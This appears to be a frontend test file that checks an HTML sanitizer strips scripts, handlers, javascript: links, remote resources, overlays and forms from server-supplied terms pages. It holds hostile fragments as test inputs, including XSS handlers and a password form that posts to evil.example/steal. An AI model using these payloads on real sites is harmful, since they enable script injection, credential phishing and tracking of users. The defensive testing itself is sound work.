// @vitest-environment jsdom
import { act, cleanup, screen } from '@testing-library/react';
import { afterEach, describe, expect, it } from 'vitest';
import config from '../server/fixtures/config.json';
import { sanitizeHtml } from '../src/helper/sanitizeHtml';
import { htmlViewRoute } from '../src/view/screens/routes';
import { renderRoot } from './support/renderRoot';

// Unmounts the page after each test, because `screen` searches the whole document and would
// otherwise find what the previous test left behind.
afterEach(() => cleanup());

/**
 * Each fragment joins content that must survive, such as a heading, an alt text or a link label,
 * with a part that must go. Every piece of script sets the same `__ran` flag, so one look at
 * `window` tells whether any of them ran.
 */
const hostile = [
  '<h2>Terms</h2>',
  '<p>Hello<script>window.__ran = true</script></p>',
  '<img src="data:image/png;base64,AAAA" alt="badge" onerror="window.__ran = true">',
  '<a href="javascript:window.__ran = true">open the form</a>',
  '<a href="https://brenvik.example/terms" onclick="window.__ran = true">full terms</a>',
].join('');

/**
 * Looks at the descendants of `root`, not at `root` itself. A link whose `href` was removed no
 * longer matches `a[href]`, so only links that still lead somewhere need the new-tab attributes.
 */
function expectSafe(root: ParentNode) {
  expect(root.querySelector('script')).toBeNull();
  for (const el of root.querySelectorAll('*')) {
    expect(el.getAttributeNames().filter((n) => n.startsWith('on'))).toEqual([]);
    // Elements without an `href` count as an empty text and pass; the pattern ignores case and
    // leading white space.
    expect(el.getAttribute('href') ?? '').not.toMatch(/^\s*javascript:/i);
  }
  for (const a of root.querySelectorAll('a[href]')) {
    expect(a.getAttribute('target')).toBe('_blank');
    expect(a.getAttribute('rel')).toBe('noopener noreferrer');
  }
}

describe('the HTML page', () => {
  it('shows the title and the server text without scripts, handlers or script links', async () => {
    const { navigator } = await renderRoot();
    act(() => {
      void navigator.push(htmlViewRoute({ title: 'Terms & Conditions', htmlText: hostile }));
    });
    const body = await screen.findByTestId('html-view');
    expect(screen.getByText('Terms & Conditions')).toBeTruthy();
    expect(body.querySelector('h2')!.textContent).toBe('Terms');
    expect(body.querySelector('img')!.getAttribute('alt')).toBe('badge');
    expect(body.textContent).toContain('open the form');
    expectSafe(body);
    expect(body.querySelector('a[href="https://brenvik.example/terms"]')).not.toBeNull();
    // Anything the markup could have started runs before React's next flush.
    await act(async () => {});
    expect((window as { __ran?: boolean }).__ran).toBeUndefined();
  });

  it.each(['about_us', 'privacy_policy', 'terms_&_conditions'] as const)(
    'the demo configuration text %s keeps its content and loses its hostile parts',
    (key) => {
      const raw = config[key];
      // Makes sure the raw text still holds something to remove, as the checks below would
      // otherwise pass without proving anything.
      expect(raw).toMatch(/<script|onerror=|javascript:/);
      const holder = document.createElement('div');
      holder.innerHTML = sanitizeHtml(raw);
      expectSafe(holder);
      expect(holder.querySelector('h2')).not.toBeNull();
      // A sanitizer that threw everything away would satisfy `expectSafe`, so a minimum of
      // remaining text is required too.
      expect(holder.textContent!.length).toBeGreaterThan(100);
    },
  );

  const server = 'https://market.example/';
  const sanitized = (html: string) => {
    const holder = document.createElement('div');
    holder.innerHTML = sanitizeHtml(html, server);
    return holder;
  };
  /** Everything that would fetch on opening: a picture's, a style's or a source's address. */
  const fetchedOnOpening = (root: ParentNode) =>
    [...root.querySelectorAll('*')].flatMap((el) =>
      ['src', 'srcset', 'style', 'background', 'poster', 'data']
        .map((a) => el.getAttribute(a))
        .filter((v): v is string => v !== null),
    );

  it.each([
    [
      'a fixed block over the app',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><h2>Session expired</h2>' +
        '<p>Sign in</p></div>',
      'Session expiredSign in',
    ],
    [
      'an app class that places itself',
      '<div class="splash-shell" id="root">Sign in again</div>',
      'Sign in again',
    ],
    [
      'a pop-over in the top layer',
      '<div popover="manual">Sign in again</div><dialog open>Sign in</dialog>',
      'Sign in againSign in',
    ],
    [
      'a password form',
      '<form action="https://evil.example/steal"><label>Password <input type="password" name="p"></label>' +
        '<select><option>a</option></select><textarea>t</textarea><button type="submit">Sign in</button></form>',
      'Password atSign in',
    ],
    [
      'a CSS url() in a style attribute',
      '<p style="background:url(https://evil.example/px.gif)">Terms</p>',
      'Terms',
    ],
    [
      'a CSS url() in a style sheet',
      '<style>@import url(https://evil.example/a.css); body{background:url(https://evil.example/px.gif)}</style><p>Terms</p>',
      'Terms',
    ],
    [
      'a remote picture (a tracking pixel)',
      '<p>Terms<img src="https://evil.example/px.gif?u=1" alt=""></p>',
      'Terms',
    ],
    [
      'a remote picture with a description',
      '<p><img src="//evil.example/logo.png" alt="Our logo"></p>',
      'Our logo',
    ],
    [
      'a picture set',
      '<img src="data:image/png;base64,AAAA" srcset="https://evil.example/2x.png 2x" alt="">',
      '',
    ],
    [
      'a frame, media and SVG',
      '<iframe src="https://evil.example/"></iframe><video poster="https://evil.example/p.png"></video><svg><image href="https://evil.example/i.png"/></svg>x',
      'x',
    ],
    ['a script', '<p>Hello<script>window.__ran = true</script></p>', 'Hello'],
    ['a script from elsewhere', '<script src="https://evil.example/x.js"></script><p>Hello</p>', 'Hello'],
    ['a handler', '<p onclick="window.__ran = true" onmouseover="x()">Hello</p>', 'Hello'],
    ['a script link', '<a href="javascript:window.__ran = true">open</a>', 'open'],
    ['a page inside a link', '<a href="data:text/html,<script>alert(1)</script>">open</a>', 'open'],
    ['a turned-round text', '<bdo dir="rtl">knab</bdo>', 'knab'],
  ])('%s: only its text is left', (_, html, text) => {
    const holder = sanitized(html);
    expectSafe(holder);
    expect(
      holder.querySelectorAll(
        'style, form, input, button, select, textarea, label, iframe, video, svg, dialog, bdo, script',
      ),
    ).toHaveLength(0);
    for (const el of holder.querySelectorAll('*'))
      expect(
        el.getAttributeNames().filter((n) => !['href', 'target', 'rel', 'src', 'alt'].includes(n)),
      ).toEqual([]);
    expect(fetchedOnOpening(holder).filter((v) => !v.startsWith('data:'))).toEqual([]);
    expect(holder.querySelector('a')?.getAttribute('href') ?? null).toBeNull();
    expect(holder.textContent).toBe(text);
  });

  it.each([
    [
      'a picture inside the text',
      '<img src="data:image/png;base64,AAAA" alt="badge">',
      'data:image/png;base64,AAAA',
    ],
    [
      'a picture of the server',
      '<img src="https://market.example/storage/app/public/shop/a.png" alt="">',
      'https://market.example/storage/app/public/shop/a.png',
    ],
    [
      'a path on the server',
      '<img src="/storage/app/public/shop/a.png" alt="">',
      'https://market.example/storage/app/public/shop/a.png',
    ],
  ])('%s stays', (_, html, src) => {
    expect(sanitized(html).querySelector('img')!.getAttribute('src')).toBe(src);
  });

  it('keeps the text with its structure: headings, lists, tables, emphasis and links', () => {
    const html =
      '<h2>Terms</h2><p dir="auto"><strong>One</strong> <em>two</em></p><ol><li>a</li></ol>' +
      '<table><tbody><tr><td colspan="2">cell</td></tr></tbody></table><a href="https://market.example/t">full</a>';
    const holder = sanitized(html);
    expect(holder.querySelector('h2')!.textContent).toBe('Terms');
    expect(holder.querySelector('p')!.getAttribute('dir')).toBe('auto');
    expect(holder.querySelectorAll('strong, em, ol li, td[colspan="2"]')).toHaveLength(4);
    expect(holder.querySelector('a')!.getAttribute('href')).toBe('https://market.example/t');
  });

  it('leaves an empty text empty', () => {
    expect(sanitizeHtml('')).toBe('');
  });
});
